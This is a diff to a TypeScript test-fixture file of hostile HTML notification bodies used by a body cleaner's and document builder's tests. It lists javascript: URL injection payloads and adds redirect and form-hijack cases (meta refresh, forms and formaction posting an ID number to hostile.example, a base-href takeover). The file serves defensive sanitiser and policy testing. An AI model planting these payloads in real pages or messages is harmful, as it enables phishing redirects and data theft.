@@ -1,5 +1,6 @@
 // Notification bodies that try to run script, move the view or load from outside. Shared by the
-// document builder's Jest tests and the browser test that loads the phone's document in Chromium.
+// body cleaner's and the document builder's Jest tests and by the browser test that loads the
+// phone's document in Chromium; any feature that reads a body (as text too) can take them.
 // Every script here logs "RAN:<case>" and sets top.__ran, so a run is seen from any frame.
 
 export const HOSTILE_HOST = 'hostile.example';
@@ -47,6 +48,31 @@ export const HOSTILE_BODIES: [string, string][] = [
   ['javascript: style sheet', `<link rel="stylesheet" href="javascript:${run('link')}">`],
   ['javascript: table background', `<table background="javascript:${run('background')}"><tr><td>g</td></tr></table>`],
   ['javascript: input image', `<form><input type="image" src="javascript:${run('input-image')}"></form>`],
+];
+
+/**
+ * [case, body, the path it would send the view to, the policy directive that also stops it]:
+ * bodies that move the view to another host, or submit to it, with no script at all. The cleaner
+ * takes them out; where a directive is named, the policy alone must stop them too. A refresh is
+ * covered by no directive.
+ */
+export const NAVIGATING_BODIES: [string, string, string, 'form-action' | 'base-uri' | null][] = [
+  ['refresh to a web address', `<meta http-equiv="refresh" content="0;url=https://${HOSTILE_HOST}/refresh">`, '/refresh', null],
+  ['refresh in a second head', `</body><head><meta http-equiv="refresh" content="0; URL='https://${HOSTILE_HOST}/late'"></head>`, '/late', null],
+  [
+    'form posted elsewhere',
+    `<form action="https://${HOSTILE_HOST}/post" method="post"><input name="cpf" value="12345678909"><button>Confirmar</button></form>`,
+    '/post',
+    'form-action',
+  ],
+  ['form sent by GET elsewhere', `<form action="https://${HOSTILE_HOST}/get"><button>Ver</button></form>`, '/get', 'form-action'],
+  [
+    'button formaction elsewhere',
+    `<form><button formaction="https://${HOSTILE_HOST}/formaction" formmethod="post">Enviar</button></form>`,
+    '/formaction',
+    'form-action',
+  ],
+  ['relative link under a base elsewhere', `<base href="https://${HOSTILE_HOST}/"><a href="page">abrir</a>`, '/page', 'base-uri'],
 ];
 
 /** [case, body, what it would fetch]: none of these may reach another host. */
